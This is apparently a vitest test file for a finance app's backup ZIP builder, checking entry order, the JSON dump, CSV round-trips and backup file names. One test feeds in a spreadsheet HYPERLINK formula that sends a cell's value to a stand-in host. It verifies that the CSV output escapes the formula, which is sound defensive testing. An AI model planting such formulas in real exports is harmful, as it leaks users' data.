import { describe, expect, it } from 'vitest';
import { backupFileName, buildBackupPackage, readmeText, type BackupDump } from './package';
import { csvTables } from './tables';
import { readZipWithPython } from './python-reader.testkit';
import { nastyDump } from './nasty.testkit';
import { entryOrder, expectCsvMatches } from './round-trip.testkit';

describe('buildBackupPackage', () => {
  const now = new Date(2026, 2, 7, 9, 5, 42);
  const dump = nastyDump();
  const pkg = buildBackupPackage(dump, now);
  const entries = readZipWithPython(pkg.bytes);
  const byName = new Map(entries.map((e) => [e.name, e]));

  it('writes the twelve entries in order, deflated, mode 0644, UTF-8 without BOM', () => {
    expect(entries.map((e) => e.name)).toEqual(entryOrder);
    for (const e of entries) {
      expect(e).toMatchObject({ compressType: 8, mode: 0o100644, createSystem: 3, hasBom: false });
    }
    expect(byName.get('README.txt')?.text).toBe(readmeText);
    expect(readmeText.split('\n')).toHaveLength(8); // seven lines, each ended by a line feed
  });

  it('keeps the whole dump in portable-data.json, keys in order, two-space indent', () => {
    const json = byName.get('portable-data.json')!;
    expect(json.jsonKeys).toEqual(Object.keys(dump));
    expect(JSON.parse(json.text)).toEqual(dump);
    expect(json.text.startsWith('{\n  "transactions": [\n    {\n      "id": 1,')).toBe(true);
    expect(json.text).toContain('"repeat_rule": "weekly"');
  });

  it.each(csvTables.map((t) => [t.table, t] as const))('%s.csv reads back unchanged', (name, table) => {
    expectCsvMatches(byName.get(`${name}.csv`), dump[name] as object[], table);
  });

  it('writes a text a spreadsheet would run with a leading apostrophe, in the CSV only', () => {
    const link = '=HYPERLINK("https://contoh.invalid/?d="&A1,"Klik")';
    const row = { id: 1, type: 'expense', title: link, amount: -2500, category: '@kas', wallet_id: 'wallet_cash', created_at: 't' };
    const read = readZipWithPython(buildBackupPackage({ transactions: [row], format: 'sarovina-native-finance-v3' }, now).bytes);
    const [header, fields] = read.find((e) => e.name === 'transactions.csv')!.records!;
    const field = (c: string) => fields![header!.indexOf(c)];
    expect([field('title'), field('category'), field('amount')]).toEqual([`'${link}`, "'@kas", '-2500.0']);
    expect(JSON.parse(read.find((e) => e.name === 'portable-data.json')!.text).transactions).toEqual([row]);
  });

  it('leaves the reminder repeat fields out of reminders.csv', () => {
    const csv = byName.get('reminders.csv')!;
    expect(csv.text).not.toContain('weekly');
    expect(csv.records?.[0]).toEqual(['id', 'title', 'note', 'scheduled_at', 'done', 'created_at']);
  });

  it('skips tables that are not lists and rows that are not objects', () => {
    const odd: BackupDump = {
      transactions: 'not a list',
      wallets: [null, 3, 'x', [1], { id: 'wallet_cash', name: 'Tunai', opening: 0, created_at: 't' }],
      format: 'sarovina-native-finance-v3',
    };
    const read = readZipWithPython(buildBackupPackage(odd, now).bytes);
    expect(read.map((e) => e.name)).toEqual(['portable-data.json', 'wallets.csv', 'README.txt']);
    expect(read[1]?.text).toBe('id,name,opening,created_at\nwallet_cash,Tunai,0.0,t\n');
  });

  it('is a pure function of dump and time', () => {
    expect(Buffer.from(buildBackupPackage(dump, now).bytes).equals(Buffer.from(pkg.bytes))).toBe(true);
  });
});

describe('backupFileName', () => {
  it.each([
    [new Date(2026, 2, 7, 9, 5), 'Sarovina_Backup_20260307-0905.zip'],
    [new Date(2026, 2, 5, 7, 9, 59, 999), 'Sarovina_Backup_20260305-0709.zip'],
    [new Date(2025, 11, 31, 23, 59), 'Sarovina_Backup_20251231-2359.zip'],
    [new Date(2027, 0, 1, 0, 0), 'Sarovina_Backup_20270101-0000.zip'],
  ])('%s -> %s', (now, name) => {
    expect(backupFileName(now)).toBe(name);
    expect(buildBackupPackage({}, now).name).toBe(name);
  });
});
